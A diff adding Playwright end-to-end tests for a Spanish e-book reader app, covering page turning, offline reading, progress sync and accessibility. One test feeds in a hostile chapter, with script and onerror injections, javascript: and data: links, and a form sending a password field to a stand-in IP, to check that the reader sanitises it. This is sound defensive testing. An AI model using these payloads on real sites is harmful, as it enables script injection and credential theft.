@@ -1,0 +1,458 @@
+import type { Page, Request } from 'playwright/test';
+import { paperThemes, ReaderPage, turnStyles } from './pages/reader-page';
+import { expect, test } from './support/fixtures';
+import { control } from './support/server-control';
+
+const offlineText = 'Conéctate una vez para descargar este capítulo y leerlo sin internet.';
+
+/** The JSON body of a request, without casting it. */
+function bodyOf(request: Request): unknown {
+  return request.postDataJSON();
+}
+
+/** The progress syncs the app sends from now on. */
+function recordSyncs(page: Page): unknown[] {
+  const syncs: unknown[] = [];
+  page.on('request', (request) => {
+    if (request.method() === 'POST' && new URL(request.url()).pathname === '/reader-api/v2/sync/progress')
+      syncs.push(bodyOf(request));
+  });
+  return syncs;
+}
+
+/** Requests that leave the app and its stand-in. */
+function recordForeignRequests(page: Page, allowed: readonly string[]): string[] {
+  const foreign: string[] = [];
+  page.context().on('request', (request) => {
+    const url = request.url();
+    if (url.startsWith('data:') || allowed.some((origin) => url.startsWith(origin))) return;
+    foreign.push(url);
+  });
+  return foreign;
+}
+
+test.describe('reader', () => {
+  test.beforeEach(async ({ serverUrl }) => {
+    await control(serverUrl, 'reset');
+  });
+
+  test.afterEach(async ({ serverUrl }) => {
+    await control(serverUrl, 'offline', { enabled: false });
+    await control(serverUrl, 'reset');
+  });
+
+  test('a free classic opens from the library and reads into the next chapters, turning by taps and by swipes', async ({
+    app,
+  }) => {
+    test.setTimeout(90_000);
+    const reader = new ReaderPage(app);
+    await app.open('/library');
+    await reader.waitForLibrary();
+    await reader.openFromLibrary(1);
+    await reader.expectTitle('La ciudad de los relojes parados');
+    await reader.expectChapter('Cap. 1/10');
+    await reader.expectPage(1);
+
+    await reader.turnUntilChapter('Cap. 2/10', 'tap');
+    await reader.expectPage(1);
+    await reader.swipeToLastPage();
+    await reader.turnUntilChapter('Cap. 3/10', 'tap');
+    await reader.expectPage(1);
+    app.expectNoConsoleErrors();
+  });
+
+  test('the reader comes in fading and rising, 320 ms, and leaves the same way in 260 ms', async ({
+    app,
+  }) => {
+    await app.page.addInitScript(() => {
+      const seen: { reader: boolean; duration: number; easing: string; frames: string }[] = [];
+      Reflect.set(window, 'nvAnimations', seen);
+      const animate = Element.prototype.animate;
+      Element.prototype.animate = function (this: Element, frames, options) {
+        const timing = typeof options === 'object' ? options : {};
+        seen.push({
+          reader: this.classList.contains('nv-reader-page'),
+          duration: Number(timing.duration ?? 0),
+          easing: String(timing.easing ?? ''),
+          frames: JSON.stringify(frames),
+        });
+        return animate.call(this, frames, options);
+      };
+    });
+    const reader = new ReaderPage(app);
+    await app.open('/library');
+    await reader.waitForLibrary();
+    await reader.openFromLibrary(2);
+    await reader.back();
+    const readerAnimations = await app.page.evaluate(() => {
+      const seen: unknown = Reflect.get(window, 'nvAnimations');
+      return Array.isArray(seen) ? seen.filter((a) => Reflect.get(a, 'reader') === true) : [];
+    });
+    expect(readerAnimations).toEqual([
+      expect.objectContaining({ duration: 320, easing: 'cubic-bezier(0.33, 1, 0.68, 1)' }),
+      expect.objectContaining({ duration: 260, easing: 'cubic-bezier(0.33, 1, 0.68, 1)' }),
+    ]);
+    const [opening, closing] = readerAnimations.map((a) => String(Reflect.get(a, 'frames')));
+    expect(opening).toMatch(
+      /"opacity":"0".*"transform":"translateY\(3%\)".*"opacity":"1".*"transform":"translateY\(0\)"/,
+    );
+    expect(closing).toMatch(
+      /"opacity":"1".*"transform":"translateY\(0\)".*"opacity":"0".*"transform":"translateY\(3%\)"/,
+    );
+  });
+
+  test('closed and reopened from the continue card, the book is at the same chapter and page', async ({
+    app,
+  }) => {
+    const reader = new ReaderPage(app);
+    await reader.open(2, { title: 'Cartas desde el faro de Arnela', cap: 2, frac: 1 });
+    const pages = await reader.pageCount();
+    await reader.expectPage(pages, pages);
+    await reader.tapPage('back');
+    await reader.expectPage(pages - 1, pages);
+    await reader.back();
+
+    await expect(reader.continueCard()).toContainText('Cartas desde el faro de Arnela');
+    await expect(reader.continueCard()).toContainText('Capítulo 3');
+    await reader.resumeFromLibrary();
+    await reader.expectChapter('Cap. 3/8');
+    await reader.expectPage(pages - 1, pages);
+  });
+
+  test('a free sample shows "Muestra gratuita" past chapter index 2, stays there, and leads to the store', async ({
+    app,
+  }) => {
+    const reader = new ReaderPage(app);
+    await reader.signIn();
+    await reader.openFromLibrary(5);
+    await reader.expectChapter('Cap. 1/10');
+    await reader.nextChapter();
+    await reader.expectChapter('Cap. 2/10');
+    await reader.nextChapter();
+    await reader.expectChapter('Cap. 3/10');
+    const counter = await reader.pageCounter().textContent();
+
+    await reader.nextChapter();
+    const dialog = reader.dialog('Muestra gratuita');
+    await expect(dialog).toContainText('incluye los tres primeros capítulos');
+    await expect(dialog).toContainText('El libro completo está en la tienda');
+    await dialog.getByRole('button', { name: 'Entendido' }).click();
+    await expect(dialog).toHaveCount(0);
+    await reader.expectChapter('Cap. 3/10');
+    await expect(reader.pageCounter()).toHaveText(counter ?? '');
+
+    await app.page
+      .context()
+      .route('https://127.0.0.1/**', (route) =>
+        route.fulfill({ status: 200, contentType: 'text/html', body: '<title>Tienda</title>' }),
+      );
+    const store = app.page.context().waitForEvent('page');
+    await reader.nextChapter();
+    await reader.dialog('Muestra gratuita').getByRole('button', { name: 'Ver en la tienda' }).click();
+    const opened = await store;
+    await expect.poll(() => opened.url()).toBe('https://127.0.0.1/?s=Memoria+del+%C3%BAltimo+tranv%C3%ADa');
+    await reader.expectChapter('Cap. 3/10');
+  });
+
+  test('a location with cap=12 for a 10-chapter book opens chapter 10; frac=0.5 opens the middle', async ({
+    app,
+  }) => {
+    const reader = new ReaderPage(app);
+    await reader.open(1, { cap: 12 });
+    await reader.expectChapter('Cap. 10/10');
+
+    await reader.open(2, { cap: 2, frac: 0.5 });
+    await reader.expectChapter('Cap. 3/8');
+    const pages = await reader.pageCount();
+    expect(pages).toBeGreaterThan(10);
+    await reader.expectPage(Math.round(0.5 * (pages - 1)) + 1, pages);
+
+    await reader.seedPrefs({ turn_style_idx: turnStyles.scroll });
+    await reader.open(2, { cap: 2, frac: 0.5 });
+    await expect.poll(() => reader.scrollFraction()).toBeCloseTo(0.5, 2);
+  });
+
+  test('offline, a book read before opens at its chapter, and a chapter never fetched says how to get it', async ({
+    app,
+    serverUrl,
+  }) => {
+    const reader = new ReaderPage(app);
+    await reader.open(1, { cap: 3 });
+    // Its next chapter arrives in the background; the reader then holds chapters 4 and 5.
+    await expect.poll(() => reader.storedChapters(1)).toEqual([3, 4]);
+    await control(serverUrl, 'offline', { enabled: true });
+
+    await reader.open(1, { cap: 3 });
+    await reader.expectChapter('Cap. 4/10');
+    await reader.nextChapter();
+    await reader.expectChapter('Cap. 5/10');
+    await reader.nextChapter();
+    await reader.expectText(offlineText);
+    await reader.expectChapter('Cap. 5/10');
+  });
+
+  test('the whole-book download fills its bar, says so, and the book then reads with the stand-in unreachable', async ({
+    app,
+    serverUrl,
+  }) => {
+    const reader = new ReaderPage(app);
+    await reader.open(2);
+    // The last chapter is slow, so the bar can be seen on its way.
+    await control(serverUrl, 'fault', { path: '/reader-api/v2/books/2/chapters/7', delayMs: 1500 });
+    await reader.chooseMenu('Descargar completo offline');
+    await reader.expectDownloadBar();
+    await expect(reader.downloadBar()).toHaveAttribute('aria-valuenow', '88');
+    await expect(reader.snackBar('Libro guardado para lectura 100 % offline')).toBeVisible();
+    await reader.expectNoDownloadBar();
+    await reader.openMenu();
+    await reader.expectMenuItems(['Actualizado sin conexión']);
+    await app.page.keyboard.press('Escape');
+
+    await control(serverUrl, 'offline', { enabled: true });
+    for (const cap of [5, 7]) {
+      await reader.open(2, { cap });
+      await reader.expectChapter(`Cap. ${cap + 1}/8`);
+      await expect(reader.root).not.toContainText(offlineText);
+    }
+  });
+
+  test('a bookmark is added and removed with its snack bars', async ({ app }) => {
+    const reader = new ReaderPage(app);
+    await reader.open(1, { cap: 1 });
+    await reader.expectBookmarked(false);
+    await reader.toggleBookmark();
+    await expect(reader.snackBar('Marcador guardado en II. El taller de la calle del Agua')).toBeVisible();
+    await reader.expectBookmarked(true);
+    await reader.toggleBookmark();
+    await expect(reader.snackBar('Marcador quitado')).toBeVisible();
+    await reader.expectBookmarked(false);
+  });
+
+  test('the scroll style shows a hostile chapter without running or loading anything; "#nota-1" opens the note', async ({
+    app,
+    serverUrl,
+  }) => {
+    const reader = new ReaderPage(app);
+    await app.open('/library');
+    await reader.seedPrefs({ turn_style_idx: turnStyles.scroll });
+    await control(serverUrl, 'chapter', {
+      book_id: 1,
+      idx: 0,
+      html:
+        '<h2>Capítulo trampa</h2><p>Texto con nota<a href="#nota-1">1</a>.</p>' +
+        '<script>window.nvRan = "script"</script>' +
+        '<img src="http://203.0.113.9/espia.png" onerror="window.nvRan = \'onerror\'">' +
+        '<p><a href="javascript:window.nvRan=\'javascript\'">pulsa aquí</a></p>' +
+        '<p><a href="data:text/html,<script>parent.nvRan=1</script>">y aquí</a></p>' +
+        '<iframe src="http://203.0.113.9/marco"></iframe>' +
+        '<form action="http://203.0.113.9/robar"><input name="clave"><button>Enviar</button></form>' +
+        '<p style="position:fixed;inset:0;background:red" class="ion-page">fuera de la columna</p>',
+    });
+    const foreign = recordForeignRequests(app.page, [new URL(app.baseUrl).origin, serverUrl]);
+
+    await reader.open(1);
+    await reader.expectText('Texto con nota');
+    // Links to anywhere but the book's notes are no links any more.
+    await reader.tapText('pulsa aquí');
+    await reader.tapText('y aquí');
+    expect(await app.page.evaluate(() => Reflect.get(window, 'nvRan'))).toBeUndefined();
+    await expect(
+      reader.chapterElements('script, iframe, form, input, button, [style], [class], img'),
+    ).toHaveCount(0);
+    await expect(reader.scrollColumn()).toContainText('fuera de la columna');
+    expect(foreign).toEqual([]);
+    await reader.expectPathStays('/reader/1');
+
+    await reader.followLink('1');
+    const note = reader.dialog('Nota del libro');
+    await expect(note).toContainText('Referencia interna: #nota-1');
+    await note.getByRole('button', { name: 'Cerrar' }).click();
+    await expect(note).toHaveCount(0);
+  });
+
+  test('the three papers, and the brightness veil that lets touches through', async ({ app }) => {
+    const reader = new ReaderPage(app);
+    await app.open('/library');
+    const expected = [
+      [paperThemes.light, { paper: 'rgb(250, 249, 247)', ink: 'rgb(31, 41, 55)' }],
+      [paperThemes.sepia, { paper: 'rgb(248, 241, 227)', ink: 'rgb(31, 41, 55)' }],
+      [paperThemes.dark, { paper: 'rgb(11, 13, 17)', ink: 'rgb(229, 231, 235)' }],
+    ] as const;
+    for (const [paper, colours] of expected) {
+      await reader.seedPrefs({ paper_idx: paper, brightness: 1 });
+      await reader.open(1);
+      await expect.poll(() => reader.colours()).toEqual(colours);
+      expect(await reader.veil()).toBeUndefined();
+    }
+    await reader.seedPrefs({ brightness: 0.6, turn_style_idx: turnStyles.scroll });
+    await reader.open(1);
+    expect(await reader.veil()).toEqual({ opacity: expect.closeTo(0.4, 5), touches: 'none' });
+    await reader.tapScrollText();
+    await reader.expectBarsShown(false);
+  });
+
+  test('the position sync reaches the stand-in with the chapter key, then the page key', async ({ app }) => {
+    const reader = new ReaderPage(app);
+    await reader.signIn();
+    const syncs = recordSyncs(app.page);
+    await reader.open(2, { title: 'Cartas desde el faro de Arnela', cap: 2 });
+    await reader.expectChapter('Cap. 3/8');
+    await expect
+      .poll(() => syncs)
+      .toContainEqual(expect.objectContaining({ book_id: 2, chapter_idx: 2, cfi: 'cap:2', position_pct: 1 }));
+    // The page view's first report, half a second after it shows its first page.
+    await expect
+      .poll(() => syncs)
+      .toContainEqual(expect.objectContaining({ chapter_idx: 2, cfi: 'cap:2:p:0' }));
+    const pages = await reader.pageCount();
+    await reader.tapPage('forward');
+    await reader.expectPage(2, pages);
+    await expect
+      .poll(() => syncs)
+      .toContainEqual(expect.objectContaining({ chapter_idx: 2, cfi: 'cap:2:p:1', position_pct: 2 / pages }));
+
+    const library = app.page.waitForResponse((r) => new URL(r.url()).pathname === '/reader-api/v2/library');
+    await reader.back();
+    const books: unknown = Reflect.get(await (await library).json(), 'books');
+    const book = Array.isArray(books) ? books.find((b) => Reflect.get(b, 'book_id') === 2) : undefined;
+    expect(book).toMatchObject({
+      progress_chapter: 2,
+      progress_pct: Math.round(((2 + 2 / pages) / 8) * 10000) / 10000,
+    });
+  });
+
+  test('a tap hides and shows the bars; "A+" grows the text and the size is kept', async ({ app }) => {
+    const reader = new ReaderPage(app);
+    await app.open('/library');
+    await reader.seedPrefs({ turn_style_idx: turnStyles.scroll, font_size: 18.5 });
+    await reader.open(1);
+    await reader.expectBarsShown(true);
+    await reader.tapScrollText();
+    await reader.expectBarsShown(false);
+    await reader.tapScrollText();
+    await reader.expectBarsShown(true);
+
+    await reader.largerText();
+    await expect.poll(async () => (await reader.scrollTextStyle()).size).toBe('19.5px');
+    await reader.open(1);
+    expect(await reader.scrollTextStyle()).toEqual({ family: 'Literata, serif', size: '19.5px' });
+  });
+
+  test('the device’s back closes the menu or a dialog before it leaves the reader', async ({
+    app,
+    serverUrl,
+  }) => {
+    // Android's back button, as the app inside Capacitor receives it.
+    await app.page.addInitScript(() =>
+      Reflect.set(window, 'Ionic', { config: { hardwareBackButton: true } }),
+    );
+    const reader = new ReaderPage(app);
+    await app.open('/library');
+    await reader.seedPrefs({ turn_style_idx: turnStyles.scroll });
+    await control(serverUrl, 'chapter', { book_id: 1, idx: 0, html: '<p>Nota<a href="#nota-1">1</a></p>' });
+    await app.open('/library');
+    await reader.waitForLibrary();
+    await reader.openFromLibrary(1);
+
+    await reader.followLink('1');
+    await expect(reader.dialog('Nota del libro')).toBeVisible();
+    await reader.deviceBack();
+    await expect(reader.dialog('Nota del libro')).toHaveCount(0);
+    await reader.openMenu();
+    await reader.deviceBack();
+    await expect(app.page.getByRole('menu')).toHaveCount(0);
+    await app.expectPath('/reader/1');
+
+    await reader.deviceBack();
+    await app.expectPath('/library');
+  });
+
+  test('the screen is kept awake while a book is open, and may sleep once it closes', async ({ app }) => {
+    await app.page.addInitScript(() => {
+      const log: string[] = [];
+      Reflect.set(window, 'nvWakeLog', log);
+      const lock = {
+        request: async () => {
+          log.push('pedido');
+          const sentinel = {
+            released: false,
+            release: async () => {
+              sentinel.released = true;
+              log.push('soltado');
+            },
+          };
+          return sentinel;
+        },
+      };
+      Object.defineProperty(navigator, 'wakeLock', { value: lock, configurable: true });
+    });
+    const reader = new ReaderPage(app);
+    const wakeLog = () => app.page.evaluate(() => [...(Reflect.get(window, 'nvWakeLog') ?? [])]);
+    await app.open('/library');
+    await reader.waitForLibrary();
+    expect(await wakeLog()).toEqual([]);
+    await reader.openFromLibrary(1);
+    await expect.poll(wakeLog).toEqual(['pedido']);
+    await reader.back();
+    await expect.poll(wakeLog).toEqual(['pedido', 'soltado']);
+  });
+
+  test('the reader’s code arrives the first time a book is opened, not with the library', async ({ app }) => {
+    const scripts: string[] = [];
+    app.page.on('request', (request) => {
+      if (request.resourceType() === 'script') scripts.push(new URL(request.url()).pathname);
+    });
+    const reader = new ReaderPage(app);
+    await app.open('/library');
+    await reader.waitForLibrary();
+    expect(scripts.filter((s) => s.includes('reader-screen'))).toEqual([]);
+    await reader.openFromLibrary(1);
+    expect(scripts.filter((s) => s.includes('reader-screen'))).toHaveLength(1);
+  });
+
+  for (const [style, turn] of [
+    ['page view', turnStyles.pageCurl3d],
+    ['scroll style', turnStyles.scroll],
+  ] as const) {
+    test(`in the ${style}, every control has a Spanish name, Tab reaches each one, and axe finds nothing`, async ({
+      app,
+    }) => {
+      const reader = new ReaderPage(app);
+      await app.open('/library');
+      await reader.seedPrefs({ turn_style_idx: turn });
+      await reader.open(1, { cap: 1 });
+      expect(await reader.axeViolations()).toEqual([]);
+      expect(await reader.tabOrder()).toEqual([
+        'Volver a la biblioteca',
+        'Más opciones',
+        turn === turnStyles.scroll ? 'Texto del capítulo' : expect.stringMatching(/^Páginas del capítulo/),
+        'Capítulo anterior',
+        'Marcador de página',
+        'Letra más pequeña (A-)',
+        'Letra más grande (A+)',
+        'Capítulo siguiente',
+      ]);
+    });
+  }
+});
+
+test.describe('reader at tablet size', () => {
+  test.use({ viewport: { width: 1280, height: 800 }, isMobile: false, deviceScaleFactor: 1 });
+
+  test.beforeEach(async ({ serverUrl }) => {
+    await control(serverUrl, 'reset');
+  });
+
+  test('two columns side by side; taps and swipes read on into the next chapters', async ({ app }) => {
+    test.setTimeout(90_000);
+    const reader = new ReaderPage(app);
+    await app.open('/library');
+    await reader.waitForLibrary();
+    await reader.openFromLibrary(1);
+    await reader.expectTwoColumns();
+    await reader.turnUntilChapter('Cap. 2/10', 'tap');
+    await reader.swipeToLastPage();
+    await reader.turnUntilChapter('Cap. 3/10', 'tap');
+    await reader.expectPage(1);
+  });
+});
